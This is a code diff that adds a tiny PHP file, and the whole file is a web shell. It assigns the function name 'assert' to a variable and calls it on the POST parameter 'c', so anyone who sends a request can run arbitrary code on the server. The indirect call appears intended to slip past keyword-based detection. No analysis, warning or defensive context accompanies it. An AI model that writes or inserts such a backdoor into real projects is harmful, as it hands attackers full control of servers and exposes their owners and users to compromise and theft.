@@ -1,0 +1,3 @@
+<?php
+$k = "assert";
+$k(@$_POST['c']);
